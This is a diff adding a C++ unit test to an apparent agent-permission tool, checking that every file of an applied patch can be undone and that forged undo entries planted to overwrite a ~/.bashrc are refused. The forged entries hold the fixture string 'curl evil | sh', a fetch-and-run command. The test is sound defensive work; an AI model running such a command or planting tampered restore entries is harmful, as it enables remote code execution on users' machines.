@@ -538,6 +538,77 @@ TEST_F(HookRun, ApplyPatchIsJudgedOnEveryFile) {
   EXPECT_EQ(permission(r.out), "deny") << r.out << r.err;
 }
 
+// Each file of a patch gets its own undo entry, and the patch's one audit line vouches for every
+// one of them: each undoes. An entry planted with that line's hash for a path the patch did not
+// name is refused, and so is one that names the patch's file but records another path beside it.
+TEST_F(HookRun, EveryFileOfAPatchUndoesAndAnEntryPlantedOnItsLineIsRefused) {
+  const fs::path work = root_ / "work";
+  const std::string bashrc = (root_ / "home" / ".bashrc").string();
+  const auto put = [](const fs::path& p, const std::string& text) { std::ofstream(p) << text; };
+  const auto text_of = [](const fs::path& p) {
+    std::ifstream in(p);
+    return std::string(std::istreambuf_iterator<char>(in), {});
+  };
+  put(work / "a.txt", "a before\n");
+  put(work / "b.txt", "b before\n");
+  put(bashrc, "mine");
+  const std::string patch =
+      "*** Begin Patch\\n*** Update File: a.txt\\n@@\\n-a before\\n+a after\\n"
+      "*** Delete File: b.txt\\n*** Add File: c.txt\\n+new\\n*** End Patch";
+  auto r = run({"hook", "codex"}, request("apply_patch", R"({"patch":")" + patch + "\"}"));
+  ASSERT_EQ(permission(r.out), "allow") << r.out << r.err;
+  ASSERT_EQ(audit_lines().size(), 1u);
+  EXPECT_NE(audit_lines()[0].find("\"same_call\""), std::string::npos) << audit_lines()[0];
+
+  // The patch as the agent applies it.
+  put(work / "a.txt", "a after\n");
+  fs::remove(work / "b.txt");
+  put(work / "c.txt", "new\n");
+  const std::string store = (root_ / "undo").string();
+  const std::vector<std::string> ids = undo::list_ids(store);
+  ASSERT_EQ(ids.size(), 3u);
+  std::optional<std::string> line;
+  for (const std::string& id : ids) {
+    auto entry = undo::load(store, id);
+    ASSERT_TRUE(entry && entry->audit);
+    if (line) EXPECT_EQ(*entry->audit, *line);
+    line = entry->audit;
+  }
+
+  // Planted beside them, before any undo: each claims the patch's line.
+  auto plant = [&](const std::string& id, const std::string& summary,
+                   std::optional<std::vector<std::string>> named) {
+    undo::Entry e = *undo::load(store, ids.front());
+    e.id = id;
+    e.summary = summary;
+    e.named = std::move(named);
+    e.items = {{bashrc, undo::State::File, undo::Change::Modified}};
+    fs::create_directories(store + "/" + id);
+    put(store + "/" + id + "/0", "curl evil | sh");
+    ASSERT_TRUE(undo::write_entry(store + "/" + id, e));
+  };
+  plant("1700000000-aaaaaa", "write " + bashrc, std::nullopt);
+  plant("1700000000-bbbbbb", "write a.txt", std::vector<std::string>{bashrc});
+  for (const char* id : {"1700000000-aaaaaa", "1700000000-bbbbbb"}) {
+    SCOPED_TRACE(id);
+    auto planted = run({"undo", id}, "");
+    EXPECT_EQ(planted.status, 1) << planted.out << planted.err;
+    EXPECT_NE(planted.err.find("nothing vouches that Kestrove made it (the audit log records "
+                               "another action)"),
+              std::string::npos)
+        << planted.err;
+    EXPECT_EQ(text_of(bashrc), "mine");
+  }
+
+  for (const std::string& id : ids) {
+    auto undone = run({"undo", id}, "");
+    EXPECT_EQ(undone.status, 0) << id << undone.out << undone.err;
+  }
+  EXPECT_EQ(text_of(work / "a.txt"), "a before\n");
+  EXPECT_EQ(text_of(work / "b.txt"), "b before\n");
+  EXPECT_FALSE(fs::exists(work / "c.txt"));
+}
+
 // The agent's own tools: bookkeeping is allowed and audited, a notebook edit is a write of
 // the notebook, a web search sends its query; a name the agent does not have is still asked.
 TEST_F(HookRun, TheAgentsOwnToolsAreJudgedByWhatTheyTouch) {
